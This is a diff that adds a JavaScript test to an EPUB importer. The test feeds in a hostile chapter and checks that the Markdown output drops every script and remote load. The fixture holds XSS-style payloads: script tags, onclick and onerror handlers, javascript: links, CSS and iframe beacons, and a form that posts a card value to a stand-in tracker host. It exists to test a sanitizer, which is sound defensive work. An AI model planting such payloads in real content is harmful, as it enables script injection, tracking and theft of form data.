@@ -428,3 +428,61 @@ describe('importEpub: refusals', () => {
     );
   });
 });
+
+describe('importEpub: a hostile document', () => {
+  it('keeps its text and nothing that could run, load, submit or embed', async () => {
+    const book = await read({
+      version: 3,
+      images: { 'ok.png': PNG },
+      chapters: [
+        {
+          file: 'evil.xhtml',
+          tocTitle: 'Evil',
+          body: `<style>p { background: url(https://tracker.example/css.png) }</style>
+            <script>window.stolen = 'script'</script>
+            <p style="background-image: url('https://tracker.example/inline.png')" onclick="window.stolen = 'click'">Kept text.</p>
+            <p><a href="javascript:window.stolen='link'">A link</a> and <img src="javascript:alert(1)" alt="a bad picture"/></p>
+            <p><img src="ok.png" alt="fine" onerror="window.stolen = 'error'" srcset="https://tracker.example/x.png 2x"/></p>
+            <iframe src="https://tracker.example/frame.html">frame fallback</iframe>
+            <object data="https://tracker.example/flash.swf"><param name="movie" value="x"/>object fallback</object>
+            <embed src="https://tracker.example/embed.swf"/>
+            <form action="https://tracker.example/steal"><input name="card" value="secret-value"/><button formaction="https://tracker.example/b">Send</button><textarea>typed-secret</textarea></form>
+            <svg xmlns="http://www.w3.org/2000/svg"><script>window.stolen = 'svg'</script><a href="javascript:1"><text>svg text</text></a></svg>
+            <math xmlns="http://www.w3.org/1998/Math/MathML"><mi>x</mi></math>
+            <video src="https://tracker.example/v.mp4" poster="https://tracker.example/p.png">video fallback</video>
+            <p>End.</p>`,
+        },
+      ],
+    });
+    const markdown = book.chapters[0].chapter.content;
+    expect(markdown).toContain('Kept text.');
+    expect(markdown).toContain('A link and a bad picture');
+    expect(markdown).toMatch(/!\[fine\]\(ondrel-image:[\w-]+\)/);
+    expect(markdown).toContain('End.');
+    for (const trace of [
+      'script',
+      'stolen',
+      'javascript',
+      'onclick',
+      'onerror',
+      'url(',
+      'tracker',
+      'http',
+      'iframe',
+      'frame fallback',
+      'object fallback',
+      'movie',
+      'secret-value',
+      'typed-secret',
+      'Send',
+      'svg',
+      'video',
+      'style',
+      'background',
+      'srcset',
+      '<',
+    ]) {
+      expect(markdown).not.toContain(trace);
+    }
+  });
+});
